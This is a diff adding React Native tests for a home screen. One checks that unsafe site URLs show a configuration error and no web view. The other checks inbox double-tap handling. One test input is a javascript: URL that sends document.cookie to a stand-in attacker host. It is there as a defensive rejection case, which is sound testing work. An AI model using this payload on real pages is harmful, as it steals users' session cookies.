@@ -83,6 +83,33 @@ describe('MyHomePage toolbar', () => {
   });
 });
 
+describe('MyHomePage with a site address it must not load', () => {
+  it.each(["javascript:fetch('https://evil.example/?c='+document.cookie)", 'http://site.test/', 'file:///sdcard/x.html', ''])(
+    '%j: the configuration error screen, no web view',
+    async (url) => {
+      await showHome({ ...DOC, url });
+      expect(screen.getByTestId('config-error')).toBeTruthy();
+      expect(screen.queryByTestId('home-webview')).toBeNull();
+    },
+  );
+});
+
+describe('MyHomePage inbox button', () => {
+  it('opens one inbox for a double tap; after coming back it opens it again', async () => {
+    await showHome();
+    // The second tap comes before the inbox covers the home.
+    const inbox = screen.getByTestId('toolbar-inbox');
+    await fireEvent.press(inbox);
+    await fireEvent.press(inbox);
+    expect(await screen.findAllByTestId('MessageScreen')).toHaveLength(1);
+    await fireEvent.press(screen.getByTestId('inbox-back'));
+    await act(async () => {});
+    expect(screen.queryByTestId('MessageScreen')).toBeNull();
+    await fireEvent.press(screen.getByTestId('toolbar-inbox'));
+    expect(await screen.findAllByTestId('MessageScreen')).toHaveLength(1);
+  });
+});
+
 describe('MyHomePage unread badge', () => {
   const now = createFakePlatform().now;
 
